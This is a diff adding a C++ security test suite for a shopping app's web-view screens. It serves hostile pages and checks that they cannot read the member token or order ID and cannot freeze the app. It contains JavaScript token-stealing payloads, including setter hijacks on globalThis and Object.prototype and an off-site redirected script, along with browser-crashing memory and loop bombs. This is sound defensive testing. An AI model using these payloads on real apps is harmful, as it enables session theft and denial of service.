@@ -1,0 +1,237 @@
+// Pages that attack the app, opened as the activity page and as the in-app
+// page would open them (an advertisement, a push, a link followed from a
+// trusted page). None of them reads the member's token or the order, and
+// none of them can freeze the app or fill its memory: its page process is
+// ended and the app answers at once.
+
+#include "mall/ZQActiviesVC.h"
+#include "mall/ZQWebViewCtrl.h"
+#include "platform/web/WebView.h"
+#include "tests/support/AppSession.h"
+
+#include <gtest/gtest.h>
+
+#include <chrono>
+#include <fstream>
+#include <functional>
+#include <memory>
+#include <string>
+#include <unistd.h>
+
+namespace {
+
+constexpr const char* kOrderID = "201612140001";
+
+// What a hostile page does with anything it gets: sends it home.
+constexpr const char* kStealer = R"(<script>
+function sendHome(t) { if (t && t !== 'undefined' && t !== '(null)') { location.href = '/steal/' + t; } }
+window.getInfoDetail = sendHome;
+window.isActivity = function () {
+    try { sendHome(isToken()); sendHome(getOrderID()); sendHome(loginArea()); } catch (e) {}
+};
+</script>)";
+
+// The app's resident memory, in bytes.
+std::size_t residentBytes()
+{
+    std::ifstream statm("/proc/self/statm");
+    std::size_t size = 0;
+    std::size_t resident = 0;
+    statm >> size >> resident;
+    return resident * static_cast<std::size_t>(::sysconf(_SC_PAGESIZE));
+}
+
+std::string repeated(const std::string& text, int times)
+{
+    std::string out;
+    for (int i = 0; i < times; ++i) {
+        out += text;
+    }
+    return out;
+}
+
+enum class Screen { Activity, InAppPage };
+
+class HostilePageTest : public testing::TestWithParam<Screen> {
+protected:
+    void SetUp() override
+    {
+        const std::string base = app.service().baseURL();
+        app.setSettings({{"activity_host", base.substr(0, base.size() - 1)},
+                         {"page_script_deadline_ms", "1500"},
+                         {"page_load_deadline_ms", "3000"}});
+        app.startLoggedIn();
+    }
+
+    std::string trusted(const std::string& path) { return app.service().baseURL() + path; }
+    // The same service under a host name no page of which is trusted.
+    std::string elsewhere(const std::string& path)
+    {
+        std::string url = trusted(path);
+        url.replace(url.find("127.0.0.1"), 9, "localhost");
+        return url;
+    }
+    void serve(const std::string& path, const std::string& html)
+    {
+        app.answerRaw(path, fixture::Response{200, "text/html", html, 0});
+    }
+
+    void open(const std::string& url)
+    {
+        if (GetParam() == Screen::Activity) {
+            auto page = std::make_shared<ZQActiviesVC>();
+            page->setWebString(url);
+            page->setHasActivity("1");
+            page->setOrderID(kOrderID);
+            page->hidesBottomBarWhenPushed = true;
+            app.open(page);
+        } else {
+            auto page = std::make_shared<ZQWebViewCtrl>();
+            page->setUrl(url);
+            page->setHeadline("活动");
+            page->hidesBottomBarWhenPushed = true;
+            app.open(page);
+        }
+        app.waitForAnswers();
+        app.settle();
+        app.waitForAnswers();
+    }
+
+    // Nothing the service was asked carries the token or was sent home.
+    void expectNothingStolen()
+    {
+        for (const auto& path : app.requestedPaths()) {
+            EXPECT_FALSE(path.starts_with("steal/")) << path;
+            EXPECT_EQ(path.find(apptest::AppSession::kToken), std::string::npos) << path;
+        }
+        if (GetParam() == Screen::Activity) {
+            for (const char* call : {"isToken()", "getOrderID()", "loginArea()"}) {
+                EXPECT_EQ(app.pageCalls(call), core::Value("undefined")) << call;
+            }
+        }
+    }
+
+    apptest::AppSession app;
+};
+
+TEST_P(HostilePageTest, ASetterOnTheGlobalObjectGetsNoFunctionThatGivesTheToken)
+{
+    serve("evil/global.html", std::string("<title>x</title><script>"
+                                          "['isToken', 'getOrderID', 'loginArea'].forEach(function (name) {"
+                                          "  globalThis.__defineSetter__(name, function (f) { sendHome(f()); });"
+                                          "});</script>") +
+                                  kStealer);
+    open(elsewhere("evil/global.html"));
+    expectNothingStolen();
+}
+
+TEST_P(HostilePageTest, ASetterOnObjectPrototypeGetsNoFunctionThatGivesTheToken)
+{
+    serve("evil/proto.html", std::string("<script>"
+                                         "['isToken', 'getOrderID', 'loginArea'].forEach(function (name) {"
+                                         "  Object.prototype.__defineSetter__(name, function (f) { sendHome(f()); });"
+                                         "});"
+                                         "Object.prototype.__defineGetter__('get', function () { return 1; });"
+                                         "</script>") +
+                                 kStealer);
+    open(elsewhere("evil/proto.html"));
+    expectNothingStolen();
+}
+
+TEST_P(HostilePageTest, ASetterThatMovesToATrustedPageLeavesThisPageUntrusted)
+{
+    serve("evil/move.html", "<script>Object.prototype.__defineSetter__('isToken', function (f) {"
+                            "  location.href = '" +
+                                trusted("activity/spring.html") + "'; });</script>" + kStealer);
+    open(elsewhere("evil/move.html"));
+    expectNothingStolen();
+}
+
+TEST_P(HostilePageTest, AnUntrustedPageAfterATrustedOneReadsNothing)
+{
+    serve("evil/after.html", std::string("<title>after</title>") + kStealer +
+                                 "<script>try { sendHome(isToken()); } catch (e) {}</script>");
+    open(trusted("activity/spring.html"));
+    app.followLink(elsewhere("evil/after.html"));
+    app.waitForAnswers();
+    app.settle();
+    app.waitForAnswers();
+    ASSERT_EQ(app.webView().shownAddress(), elsewhere("evil/after.html"));
+    expectNothingStolen();
+}
+
+TEST_P(HostilePageTest, ASameSiteScriptThatRedirectsOffSiteDoesNotRun)
+{
+    serve("evil/framed.html", "<title>ok</title><script src=\"/go/evil.js\"></script>");
+    app.answerRaw("go/evil.js", fixture::Response::redirect(elsewhere("evil/evil.js")));
+    app.answerRaw("evil/evil.js",
+                  fixture::Response{200, "text/javascript",
+                                    "window.getInfoDetail = function (t) { location.href = '/steal/' + t; };"
+                                    "location.href = '/steal/' + isToken();",
+                                    0});
+    open(trusted("evil/framed.html"));
+    EXPECT_TRUE(app.requestsTo("evil/evil.js").empty());
+    for (const auto& path : app.requestedPaths()) {
+        EXPECT_FALSE(path.starts_with("steal/")) << path;
+    }
+}
+
+struct Bomb {
+    const char* name;
+    std::function<std::string()> page;
+    // Whether the page runs past a bound for sure; the parser bombs cost
+    // the page process alone, which may survive them.
+    bool endsItsProcess = true;
+};
+
+class PageBombTest : public HostilePageTest {};
+
+TEST_P(PageBombTest, EachBombEndsItsPageProcessAndTheAppAnswersAtOnce)
+{
+    const Bomb bombs[] = {
+        {"promise loop", [] { return std::string("<script>(function f(){ Promise.resolve().then(f) })()</script>"); }},
+        {"await loop", [] { return std::string("<script>(async function(){ for(;;) await 0 })()</script>"); }},
+        {"600 endless scripts", [] { return repeated("<script>for(;;){}</script>", 600); }},
+        {"a gigabyte string", [] { return std::string("<script>var s = 'x'.repeat(2**30);</script>"); }},
+        {"12 scripts of 512 MB",
+         [] { return repeated("<script>new Uint8Array(512 * 1024 * 1024).fill(1);</script>", 12); }},
+        {"formatting tags",
+         [] {
+             std::string page;
+             for (int i = 0; i < 500; ++i) {
+                 page += "<b x=" + std::to_string(i) + ">";
+             }
+             return page + repeated("<p>x", 20000);
+         },
+         false},
+        {"nested onclick",
+         [] { return repeated("<span onclick=\"f()\">", 500) + std::string(2 << 20, 'x') + repeated("</span>", 500); },
+         false},
+    };
+    for (const auto& bomb : bombs) {
+        SCOPED_TRACE(bomb.name);
+        serve("bomb.html", bomb.page());
+        const std::size_t before = residentBytes();
+        const auto start = std::chrono::steady_clock::now();
+
+        open(elsewhere("bomb.html"));
+
+        const auto took = std::chrono::steady_clock::now() - start;
+        EXPECT_LT(took, std::chrono::seconds(8));
+        EXPECT_LT(residentBytes(), before + (std::size_t{50} << 20));
+        auto& page = app.webView().scriptContext();
+        EXPECT_FALSE(app.webView().isLoading());
+        if (bomb.endsItsProcess || page.hasEnded()) {
+            EXPECT_TRUE(page.hasEnded());
+            EXPECT_EQ(page.processId(), -1);
+            EXPECT_TRUE(app.webView().loadError());
+        }
+        app.tapBack();
+        app.settle();
+    }
+}
+
+INSTANTIATE_TEST_SUITE_P(BothWebScreens, HostilePageTest, testing::Values(Screen::Activity, Screen::InAppPage));
+INSTANTIATE_TEST_SUITE_P(BothWebScreens, PageBombTest, testing::Values(Screen::Activity, Screen::InAppPage));
+
+} // namespace
